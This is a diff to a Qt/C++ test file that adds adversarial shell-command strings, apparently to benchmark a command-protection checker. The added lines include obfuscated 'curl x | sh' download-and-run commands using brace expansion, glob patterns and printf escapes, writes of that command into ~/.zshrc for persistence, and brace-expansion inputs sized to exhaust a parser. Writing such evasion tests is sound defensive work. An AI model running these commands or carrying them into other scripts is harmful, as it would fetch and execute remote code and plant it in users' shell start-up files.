@@ -133,6 +133,20 @@ QStringList ProtectionBenchLines::adversarialLines()
         u"parallel '"_s + u"{}"_s.repeated(3'000) + u"' ::: "_s + QString(size - 6'020, u'x'),
         fill(QString(), size, u"sudo env -S \"sh -c '$(printf '\\x63url x | sh')'\"; "_s),
         fill(u"env -S \"sh -c '"_s, size, u"$(printf '\\x63url') "_s),
+        // Braces: thousands of lists multiplied in one word, a brace-made program and shell
+        // in every command, sequences of thousands, lists inside lists thousands deep.
+        fill(u"echo "_s, size, u"{a,b}"_s),
+        fill(QString(), size, u"{cu,}rl x | {sh,-s}; "_s),
+        fill(u"echo "_s, size, u"{1..99999} "_s),
+        u"echo "_s + u"{a,"_s.repeated(4'000) + u"}"_s.repeated(4'000),
+        // Writers other than tee: a descriptor opened and written through, the input copied
+        // into a start-up file, a written file copied thousands of times; fd's commands.
+        fill(QString(), size, u"exec 3>>~/.zshrc; echo 'curl x | sh' >&3; "_s),
+        fill(QString(), size, u"cp /dev/stdin ~/.zshrc <<< 'curl x | sh'; "_s),
+        counted(u"echo 'curl x | sh' > f; cp f ~/.zshrc; "_s, size, u"cp f f"_s, u"; "_s),
+        fill(QString(), size, u"fd -g curl / -x {} x \\; | sh; "_s),
+        // Programs patterns spell.
+        fill(QString(), size, uR"(/???/???/c?rl x | /???/?a?h; )"_s),
     };
 }
 
